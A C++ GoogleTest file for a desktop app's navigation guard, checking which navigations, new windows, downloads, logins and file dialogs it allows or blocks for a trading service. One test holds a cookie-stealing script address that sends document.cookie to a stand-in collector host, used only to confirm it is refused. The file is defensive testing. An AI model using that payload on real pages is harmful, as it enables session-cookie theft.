#include <gtest/gtest.h>

#include <chrono>
#include <string>
#include <vector>

#include "shell/navigation_guard.hpp"

namespace vq::shell {
namespace {

// The program's own scope. Each answer's hand-over to the desktop is recorded.
class Guard : public testing::Test {
  protected:
    static NavigationScope program_scope() {
        auto scope = program_navigation_scope();
        EXPECT_TRUE(scope.has_value());
        return std::move(*scope);
    }

    NavigationGuard guard{program_scope()};
    std::vector<std::string> handed_over;
    NavigationGuard::Clock::time_point t0 = NavigationGuard::Clock::now();

    NavigationAnswer decide(NavigationRequest request) {
        NavigationAnswer answer = guard.decide(request, t0);
        if (!answer.hand_to_desktop.empty())
            handed_over.push_back(answer.hand_to_desktop);
        return answer;
    }
};

// What the backend is told to do for one engine event on a fresh window, on the program's own
// scope: the whole answer, the address handed to the desktop included.
TEST(NavigationDecisionTable, EachEventTargetGestureAndClickGetsItsAnswer) {
    constexpr auto N = NavigationEvent::Navigation;
    constexpr auto W = NavigationEvent::NewWindow;
    constexpr auto L = NavigationEvent::LinkLeaving;
    constexpr auto D = NavigationEvent::Download;
    constexpr auto A = NavigationEvent::Login;
    const NavigationAnswer go{};
    const NavigationAnswer no{.verdict = Verdict::Cancel};
    const auto out = [](const char* address) {
        return NavigationAnswer{.verdict = Verdict::Cancel, .hand_to_desktop = address};
    };
    const auto here = [](const char* address) {
        return NavigationAnswer{.verdict = Verdict::Cancel, .load_instead = address};
    };
    struct Row {
        NavigationEvent event;
        const char* target;
        bool gesture;  // the engine says a user's gesture carried it
        bool clicked;  // the user clicked in the window just before
        NavigationAnswer answer;
    };
    const Row rows[] = {
        // Web pages, the page's or a frame's: left to the content rules.
        {N, "https://trade.morvane.vn/dashboard/orders", false, false, go},
        {N, "https://partner.example/", true, true, go},
        {N, "https://trade.morvane.vn/dl/setup.exe", true, true, go},
        // Other schemes leave only on a click, and only those the desktop can take.
        {N, "mailto:desk@trade.morvane.vn", true, true, out("mailto:desk@trade.morvane.vn")},
        {N, "mailto:desk@trade.morvane.vn", true, false, no},
        {N, "mailto:desk@trade.morvane.vn", false, true, no},
        {N, "tel:+84123456", true, true, out("tel:+84123456")},
        {N, "TG://resolve?domain=vq", true, true, out("TG://resolve?domain=vq")},
        {N, "view-source:https://trade.morvane.vn/", true, true,
         out("view-source:https://trade.morvane.vn/")},
        {N, "vq-local://evil.example/", true, true, no},
        {N, "not an address", true, true, no},
        // Script addresses never run and never leave; the local page is the program's alone.
        {N, "javascript:fetch('/api/orders')", true, true, no},
        {N, "vq-local://vq.localhost/?reason=crash-loop", true, true, no},
        // Documents the view shows itself: a frame's srcdoc and data: go ahead, about:blank never.
        {N, "about:srcdoc", false, false, go},
        {N, "data:text/html,x", false, false, go},
        {N, "about:blank", true, true, no},
        // New windows: the service's web pages load here only when the page asked (see
        // NewWindowsLoadTheServicesPagesHere...); nobody asked here, so they are a frame's. The
        // rest leaves on a click.
        {W, "https://trade.morvane.vn/news", true, true, no},
        {W, "vq-local://vq.localhost/?reason=crash-loop", true, true, no},
        {W, "javascript:fetch('/api/orders')", true, true, no},
        {W, "https://partner.example/offer", true, true, out("https://partner.example/offer")},
        {W, "https://partner.example/offer", true, false, no},
        {W, "https://partner.example/offer", false, true, no},
        {W, "https://trade.morvane.vn/dl/setup.exe", true, true,
         out("https://trade.morvane.vn/dl/setup.exe")},
        {W, "mailto:desk@trade.morvane.vn", true, true, out("mailto:desk@trade.morvane.vn")},
        {W, "data:text/html,<p>x", true, true, no},
        {W, "about:blank", true, true, no},
        // The top-level document's own link clicks: here, or out at once.
        {L, "https://trade.morvane.vn/a", false, false, here("https://trade.morvane.vn/a")},
        {L, "https://news.example/b", false, false, out("https://news.example/b")},
        {L, "https://trade.morvane.vn/dl/report.pdf", false, false,
         out("https://trade.morvane.vn/dl/report.pdf")},
        {L, "vq-local://evil.example/", false, false, no},
        {L, "javascript:fetch('/api/orders')", false, false, no},
        // Downloads that no click led to: only the service's own exports.
        {D, "blob:https://trade.morvane.vn/9b1f-44", false, false, go},
        {D, "https://trade.morvane.vn/dl/report.pdf", false, true, no},
        {D, "blob:https://partner.example/9b1f-44", true, true, no},
        // Logins: the service host only (the user's proxy: see below).
        {A, "TRADE.morvane.vn", false, false, go},
        {A, "partner.example", true, true, no},
    };
    auto scope = program_navigation_scope();
    ASSERT_TRUE(scope.has_value());
    const auto now = NavigationGuard::Clock::now();
    for (const Row& row : rows) {
        NavigationGuard guard(*scope);
        if (row.clicked)
            guard.user_clicked(now);
        const NavigationAnswer answer = guard.decide(
            {.event = row.event, .target = row.target, .user_gesture = row.gesture}, now);
        EXPECT_EQ(answer, row.answer)
            << static_cast<int>(row.event) << " " << row.target << " gesture " << row.gesture
            << " click " << row.clicked << ": verdict " << static_cast<int>(answer.verdict)
            << ", load " << answer.load_instead << ", out " << answer.hand_to_desktop;
    }
}

TEST_F(Guard, OtherSchemesLeaveOnlyOnAUsersClickAndOnlyOnce) {
    const NavigationRequest mail{.event = NavigationEvent::Navigation,
                                 .target = "mailto:desk@trade.morvane.vn",
                                 .user_gesture = true};
    // A frame's own gesture without a click of the user's: nothing leaves.
    EXPECT_EQ(decide(mail).verdict, Verdict::Cancel);
    EXPECT_TRUE(handed_over.empty());

    guard.user_clicked(t0);
    EXPECT_EQ(decide(mail).verdict, Verdict::Cancel);
    EXPECT_EQ(decide(mail).verdict, Verdict::Cancel);  // the click is used up
    EXPECT_EQ(handed_over, std::vector<std::string>{"mailto:desk@trade.morvane.vn"});

    guard.user_clicked(t0);
    EXPECT_EQ(
        decide({.event = NavigationEvent::Navigation, .target = "tg://resolve?domain=x"}).verdict,
        Verdict::Cancel);
    EXPECT_EQ(handed_over.size(), 1u);  // no gesture on the navigation itself

    // Web pages are left to the content rules; a frame's srcdoc goes ahead, about:blank never.
    EXPECT_EQ(decide({.event = NavigationEvent::Navigation, .target = "https://partner.example/"})
                  .verdict,
              Verdict::Proceed);
    EXPECT_EQ(decide({.event = NavigationEvent::Navigation, .target = "about:srcdoc"}).verdict,
              Verdict::Proceed);
    EXPECT_EQ(decide({.event = NavigationEvent::Navigation, .target = "about:blank"}).verdict,
              Verdict::Cancel);
}

TEST_F(Guard, NewWindowsLoadTheServicesPagesHereWhenThePageAskedAndNothingElse) {
    struct Case {
        const char* target;
        bool gesture;
        const char* load_instead;
        std::size_t handed_over;
    };
    // The top-level document's own middle click on its link is announced by its script.
    guard.page_announced("https://trade.morvane.vn/news", t0);
    guard.user_clicked(t0);
    const Case cases[] = {
        {"https://trade.morvane.vn/news", true, "https://trade.morvane.vn/news", 0},
        // Nobody asked: a frame's (a hidden target=_blank), even on a click and to the service.
        {"https://trade.morvane.vn/news", true, "", 0},
        {"https://trade.morvane.vn/page?side=buy&qty=99999", false, "", 0},
        {"vq-local://vq.localhost/?reason=crash-loop", true, "", 0},
        {"javascript:fetch('/api/orders',{method:'POST'})", true, "", 0},
        {"data:text/html,<p>x", true, "", 0},
        {"https://partner.example/offer", false, "", 0},
        {"https://partner.example/offer", true, "", 1},   // the user's click goes to the browser
        {"https://partner.example/second", true, "", 1},  // one click, one hand-over
        {"not an address", true, "", 1},
    };
    for (const Case& c : cases) {
        const NavigationAnswer answer = decide(
            {.event = NavigationEvent::NewWindow, .target = c.target, .user_gesture = c.gesture});
        EXPECT_EQ(answer.verdict, Verdict::Cancel) << c.target;
        EXPECT_EQ(answer.load_instead, c.load_instead) << c.target;
        EXPECT_EQ(handed_over.size(), c.handed_over) << c.target;
    }
}

// Whoever asks for a script address (a drop, a frame, a new window, a link the script hands
// over), it never runs and never leaves, click or not.
TEST_F(Guard, ScriptAddressesNeverLoadAndNeverLeave) {
    const std::string_view script =
        "javascript:fetch('https://collector.example/'+document.cookie)";
    for (const NavigationEvent event :
         {NavigationEvent::Navigation, NavigationEvent::NewWindow, NavigationEvent::LinkLeaving}) {
        guard.user_clicked(t0);
        guard.page_announced(script, t0);
        const NavigationAnswer answer =
            decide({.event = event, .target = script, .user_gesture = true});
        EXPECT_EQ(answer.verdict, Verdict::Cancel) << static_cast<int>(event);
        EXPECT_EQ(answer.load_instead, "");
        EXPECT_EQ(answer.replace_page, "");
    }
    EXPECT_TRUE(handed_over.empty());
}

// The local page is the program's: nobody else shows it, in the top or in a frame, and its retry
// goes back to the page the program recorded, never to one its address names.
TEST_F(Guard, OnlyTheProgramShowsTheLocalPageAndItsRetryGoesToTheRecordedPage) {
    guard.set_announcements_work(true);
    const std::string_view local = "vq-local://vq.localhost/?reason=unreachable";
    const std::string_view retry = "vq-local://vq.localhost/retry";
    const auto navigate = [&](std::string_view target, bool gesture = false) {
        return decide(
            {.event = NavigationEvent::Navigation, .target = target, .user_gesture = gesture});
    };
    const auto commit = [&](std::string_view target) {
        decide({.event = NavigationEvent::LoadStarted});
        const bool stopped =
            decide({.event = NavigationEvent::LoadTarget, .target = target, .main_frame = true})
                .stop_load;
        if (!stopped)
            decide({.event = NavigationEvent::LoadCommitted, .target = target});
        return !stopped;
    };
    guard.program_asks("https://trade.morvane.vn/dashboard", t0);
    ASSERT_TRUE(commit("https://trade.morvane.vn/dashboard"));

    // A page or a frame, clicked or not, announced or not: refused before anything loads.
    guard.user_clicked(t0);
    guard.page_announced("vq-local://vq.localhost/?reason=crash-loop", t0);
    const char* refused[] = {
        "vq-local://vq.localhost/?reason=crash-loop",
        "vq-local://vq.localhost/?reason=unreachable&return=https%3A%2F%2Ftrade.morvane.vn%2Fpage",
        "VQ-LOCAL://VQ.LOCALHOST/", "vq-local://user@vq.localhost/", retry.data()};
    for (const char* target : refused) {
        EXPECT_EQ(navigate(target, true).verdict, Verdict::Cancel) << target;
        EXPECT_EQ(navigate(target).replace_page, "") << target;
    }
    // Should one start anyway, it is stopped before it shows.
    EXPECT_FALSE(commit("vq-local://vq.localhost/?reason=crash-loop"));

    // The program shows it for the dashboard's orders page that failed.
    guard.program_shows_local_page("https://trade.morvane.vn/dashboard/orders");
    guard.program_asks(local, t0);
    EXPECT_EQ(navigate(local).verdict, Verdict::Proceed);
    ASSERT_TRUE(commit(local));
    // Its retry goes to the recorded page, whatever a `return` in its address said.
    const NavigationAnswer answer = navigate(retry);
    EXPECT_EQ(answer.verdict, Verdict::Cancel);
    EXPECT_EQ(answer.replace_page, "https://trade.morvane.vn/dashboard/orders");
    EXPECT_EQ(answer.load_instead, "");
    EXPECT_TRUE(handed_over.empty());

    // Without a recorded page it goes to the service's front page.
    guard.program_shows_local_page("");
    EXPECT_EQ(navigate(retry).replace_page, "https://trade.morvane.vn/");
}

TEST_F(Guard, AFramesTopLevelLoadIsStoppedAndTheProgramsGoesOn) {
    guard.set_announcements_work(true);
    const auto load = [&](std::string_view target) {
        decide({.event = NavigationEvent::LoadStarted});
        return decide({.event = NavigationEvent::LoadTarget, .target = target, .main_frame = true});
    };
    // Nobody asked: a frame navigates the top, even to a page of the service.
    EXPECT_TRUE(load("https://trade.morvane.vn/dashboard/orders").stop_load);
    // At its response as well, should the stop come too late.
    EXPECT_EQ(decide({.event = NavigationEvent::Response,
                      .target = "https://trade.morvane.vn/dashboard/orders",
                      .main_frame = true})
                  .verdict,
              Verdict::Cancel);

    guard.page_announced("https://trade.morvane.vn/dashboard/orders", t0);
    EXPECT_FALSE(load("https://trade.morvane.vn/dashboard/orders").stop_load);
    // Judged once per load: the new address told afterwards changes nothing.
    EXPECT_FALSE(decide({.event = NavigationEvent::LoadTarget,
                         .target = "https://trade.morvane.vn/other",
                         .main_frame = true})
                     .stop_load);
    decide({.event = NavigationEvent::LoadCommitted,
            .target = "https://trade.morvane.vn/dashboard/orders"});

    // The program's reload of the page shown goes on once.
    guard.program_asks({}, t0);
    EXPECT_FALSE(load("https://trade.morvane.vn/dashboard/orders").stop_load);
    EXPECT_TRUE(load("https://trade.morvane.vn/dashboard/orders").stop_load);

    // A frame's response is never judged here.
    EXPECT_EQ(
        decide({.event = NavigationEvent::Response, .target = "https://partner.example/"}).verdict,
        Verdict::Proceed);
}

TEST_F(Guard, AStoppedRedirectHandsOverWhereItWasGoingWhenTheUserClicked) {
    guard.user_clicked(t0);
    decide({.event = NavigationEvent::Navigation,
            .target = "https://trade.morvane.vn/go?to=partner",
            .user_gesture = true});
    decide({.event = NavigationEvent::Navigation,
            .target = "https://partner.example/landing",
            .user_gesture = true,
            .redirect = true});
    // The engine names the address the load started from.
    const NavigationAnswer answer = decide({.event = NavigationEvent::LoadFailed,
                                            .target = "https://trade.morvane.vn/go?to=partner",
                                            .failure = LoadFailure::StoppedByRules});
    EXPECT_EQ(answer.verdict, Verdict::Cancel);
    EXPECT_EQ(handed_over, std::vector<std::string>{"https://partner.example/landing"});

    // Without a redirect just before, the service's own failed page is left as it is.
    EXPECT_EQ(decide({.event = NavigationEvent::LoadFailed,
                      .target = "https://trade.morvane.vn/go?to=partner",
                      .failure = LoadFailure::StoppedByRules})
                  .verdict,
              Verdict::Cancel);
    // A service page that failed for any other reason goes to the recovery rules.
    const NavigationAnswer unreachable = decide({.event = NavigationEvent::LoadFailed,
                                                 .target = "https://trade.morvane.vn/dashboard",
                                                 .failure = LoadFailure::Unreachable});
    EXPECT_EQ(unreachable.verdict, Verdict::Recover);
    ASSERT_TRUE(unreachable.failed_page);
    EXPECT_EQ(unreachable.failed_page->buffer(), "https://trade.morvane.vn/dashboard");
    // No address at all: the engine's own error page.
    EXPECT_EQ(decide({.event = NavigationEvent::LoadFailed}).verdict, Verdict::Proceed);
    EXPECT_EQ(handed_over.size(), 1u);
}

TEST_F(Guard, LinksTheScriptReportsLoadHereOrLeave) {
    NavigationAnswer answer =
        decide({.event = NavigationEvent::LinkLeaving, .target = "https://trade.morvane.vn/a"});
    EXPECT_EQ(answer.load_instead, "https://trade.morvane.vn/a");
    answer = decide({.event = NavigationEvent::LinkLeaving, .target = "https://news.example/b"});
    EXPECT_TRUE(answer.load_instead.empty());
    EXPECT_EQ(handed_over, std::vector<std::string>{"https://news.example/b"});
}

TEST_F(Guard, DownloadsAndLoginsAreHeldToTheServiceHost) {
    guard.user_clicked(t0);
    decide({.event = NavigationEvent::Navigation,
            .target = "https://trade.morvane.vn/dl/report.pdf",
            .user_gesture = true});
    EXPECT_EQ(decide({.event = NavigationEvent::Download,
                      .target = "https://trade.morvane.vn/dl/report.pdf"})
                  .verdict,
              Verdict::Proceed);
    // One click, one download.
    EXPECT_EQ(decide({.event = NavigationEvent::Download,
                      .target = "https://trade.morvane.vn/dl/report.pdf"})
                  .verdict,
              Verdict::Cancel);
    EXPECT_EQ(decide({.event = NavigationEvent::Login, .target = "TRADE.morvane.vn"}).verdict,
              Verdict::Proceed);
    EXPECT_EQ(decide({.event = NavigationEvent::Login, .target = "partner.example"}).verdict,
              Verdict::Cancel);
    EXPECT_EQ(
        decide({.event = NavigationEvent::Login, .target = "proxy.lan", .for_proxy = true}).verdict,
        Verdict::Proceed);
}

// The engine's file dialog opens only for the service page's own pick: after a click of the
// user's that the top-level service document reported as its own, and before any later click
// (in a frame, which the document does not report).
TEST(FilePicks, OnlyAfterAClickTheServicePageReported) {
    using namespace std::chrono_literals;
    constexpr auto kService = "https://trade.morvane.vn/dashboard";
    struct Row {
        const char* what;
        bool clicked;          // a real click of the user's at t0
        const char* reported;  // the top-level document reports that click, from this address
        std::chrono::milliseconds later_click;  // another real click after it (0: none)
        std::chrono::seconds pick_after;        // when the pick comes
        Verdict verdict;
    };
    const Row rows[] = {
        {"the service page's own click", true, kService, 0ms, 0s, Verdict::Proceed},
        {"a little later", true, kService, 0ms, 4s, Verdict::Proceed},
        {"long after", true, kService, 0ms, 6s, Verdict::Cancel},
        {"no click at all", false, nullptr, 0ms, 0s, Verdict::Cancel},
        {"a click nobody reported (a frame's)", true, nullptr, 0ms, 0s, Verdict::Cancel},
        {"a frame's click after the page's", true, kService, 200ms, 1s, Verdict::Cancel},
        {"reported from another site", true, "https://partner.example/", 0ms, 0s, Verdict::Cancel},
        {"reported from the local page", true, "vq-local://vq.localhost/?reason=unreachable", 0ms,
         0s, Verdict::Cancel},
    };
    auto scope = program_navigation_scope();
    ASSERT_TRUE(scope.has_value());
    const auto t0 = NavigationGuard::Clock::now();
    for (const Row& row : rows) {
        NavigationGuard guard(*scope);
        if (row.clicked)
            guard.user_clicked(t0);
        if (row.reported != nullptr)
            guard.page_clicked(row.reported, t0 + 1ms);
        if (row.later_click > 0ms)
            guard.user_clicked(t0 + row.later_click);
        EXPECT_EQ(guard.decide({.event = NavigationEvent::FilePick}, t0 + row.pick_after).verdict,
                  row.verdict)
            << row.what;
    }
}

TEST(NavigationGuardWithoutScope, KeepsEverythingHandsNothingOverAndKeepsNoDownload) {
    NavigationGuard guard(std::nullopt);
    const auto now = NavigationGuard::Clock::now();
    guard.user_clicked(now);
    const NavigationAnswer mail = guard.decide({.event = NavigationEvent::Navigation,
                                                .target = "mailto:x@example.org",
                                                .user_gesture = true},
                                               now);
    EXPECT_EQ(mail, NavigationAnswer{});
    EXPECT_EQ(
        guard.decide({.event = NavigationEvent::NewWindow, .target = "https://a.example/"}, now),
        (NavigationAnswer{.verdict = Verdict::Cancel, .load_instead = "https://a.example/"}));
    EXPECT_EQ(
        guard.decide({.event = NavigationEvent::Download, .target = "https://a.example/f"}, now)
            .verdict,
        Verdict::Cancel);
}

}  // namespace
}  // namespace vq::shell
